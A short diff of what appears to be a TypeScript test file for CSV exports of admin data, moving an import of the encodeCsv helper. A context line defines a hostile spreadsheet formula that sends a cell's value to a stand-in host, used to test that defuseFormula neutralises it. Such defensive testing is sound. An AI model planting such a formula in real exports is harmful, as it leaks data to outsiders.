@@ -2,7 +2,8 @@ import { userDetailsCsvRow, withdrawalCsvRow } from '@/drawer/admin_link/csvRows
 import { royaltyCsvRows } from '@/drawer/admin_link/royalty';
 import { fundCsvRow } from '@/drawer/fund_management/fundHistory';
 import { withdrawCsvLine, type WithdrawalRow } from '@/drawer/wallet/WithdrawReportPageRules';
-import { defuseFormula, encodeCsv, generateCsvData } from './csvText';
+import { defuseFormula, generateCsvData } from './csvText';
+import { encodeCsv } from './encodeCsv';
 
 // A member's name reaches the administrator's spreadsheet; it must arrive as text.
 const HOSTILE = '=HYPERLINK("http://x.example/?"&A1,"y")';
